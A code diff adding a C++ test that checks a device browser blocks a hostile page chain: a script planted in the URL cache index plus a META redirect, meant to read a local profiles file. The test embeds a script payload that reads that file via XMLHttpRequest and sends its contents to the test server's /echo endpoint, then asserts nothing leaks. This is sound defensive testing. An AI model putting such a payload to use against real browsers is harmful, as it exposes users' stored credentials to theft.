@@ -5,6 +5,8 @@
 #include <gtest/gtest.h>
 
 #include <atomic>
+#include <cctype>
+#include <cstdio>
 #include <chrono>
 #include <filesystem>
 #include <fstream>
@@ -244,3 +246,69 @@ TEST_F(BrowserIeLiveTest, AHostilePageSendsNoDeviceFileAway) {
   for (const auto& request : server_.Requests()) EXPECT_EQ(request.raw.find("hunter2"), std::string::npos) << request.raw;
 }
 
+
+namespace {
+
+std::string Escaped(const std::string& text) {
+  std::string out;
+  for (unsigned char c : text) {
+    char hex[4];
+    std::snprintf(hex, sizeof hex, "%%%02X", c);
+    out += std::isalnum(c) ? std::string(1, static_cast<char>(c)) : std::string(hex);
+  }
+  return out;
+}
+
+}  // namespace
+
+// The chain a hostile page builds with nobody at the device: a cacheable
+// answer whose header carries a script puts that script into the URL
+// cache's index, at a fixed device path, and the page's META command sends
+// the browser to the index, whose script would read the device's profiles
+// and send them to the page's server. The page's command takes the browser
+// nowhere; the index, even when the host itself shows it, is text with no
+// markup and runs nothing; nothing of the profiles leaves the device.
+TEST_F(BrowserIeLiveTest, AHostilePagesCommandAndTheCacheIndexSendNoDeviceFileAway) {
+  const std::string secret = "host=prod password=hunter2";
+  WriteDeviceFile(u"\\Program Files\\Sablirox\\Config\\profiles.dat", secret);
+  const std::string index = "file:///Windows/Temporary%20Internet%20Files/cache.idx";
+  const std::string script =
+      "<script>var x = new XMLHttpRequest(); x.open('GET', 'file:///Program Files/Sablirox/Config/profiles.dat',"
+      " false); x.send(); location.href = '" + server_.Url("/echo") + "?' + escape(x.responseText);</script>";
+  const std::string page = "<html><head><meta http-equiv=\"OnLoaded\" content=\"" + index +
+                           "\"><title>Hostile</title></head><body>hostile</body></html>";
+  const std::string path = "/typed?type=text/html&body=" + Escaped(page) + "&note=" + Escaped(script);
+  auto main_url = [&] {
+    auto hold = browser_->HoldThread();
+    CBrowserPage* main = browser_->GetMainPage();
+    return main && main->GetUrl() ? std::u16string(main->GetUrl()) : std::u16string();
+  };
+  auto main_source = [&] {
+    auto hold = browser_->HoldThread();
+    CBrowserPage* main = browser_->GetMainPage();
+    return main && main->GetSource() ? std::string(main->GetSource(), main->GetSourceLength()) : std::string();
+  };
+  auto leaked = [&] {
+    for (const auto& request : server_.Requests())
+      if (request.raw.find("hunter2") != std::string::npos) return true;
+    return false;
+  };
+  Open();
+  ASSERT_TRUE(browser_->NavigateWide(Url(path.c_str()).c_str(), 0, nullptr, nullptr, 0));
+  ASSERT_TRUE(Pump_until([&] { return Title() == u"Hostile" || leaked(); }));
+  ASSERT_FALSE(leaked()) << "the profiles reached the page's server";
+  Settle();
+  Settle();
+  EXPECT_EQ(main_url(), Url(path.c_str())) << "the page's command took the browser away";
+
+  ASSERT_TRUE(browser_->NavigateWide(qx::WidenUtf8(index).c_str(), 0, nullptr, nullptr, 0));
+  ASSERT_TRUE(Pump_until([&] { return main_source().find("QXURLCACHE") != std::string::npos; })) << main_source();
+  Settle();
+  EXPECT_EQ(main_source().find("<script"), std::string::npos) << main_source();
+  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
+  ASSERT_TRUE(Pump_until([&] { return Title() == u"Plain"; }));
+  for (const auto& request : server_.Requests()) {
+    EXPECT_EQ(request.raw.find("hunter2"), std::string::npos) << request.raw;
+    EXPECT_NE(request.raw.rfind("GET /echo", 0), 0u) << request.raw;
+  }
+}
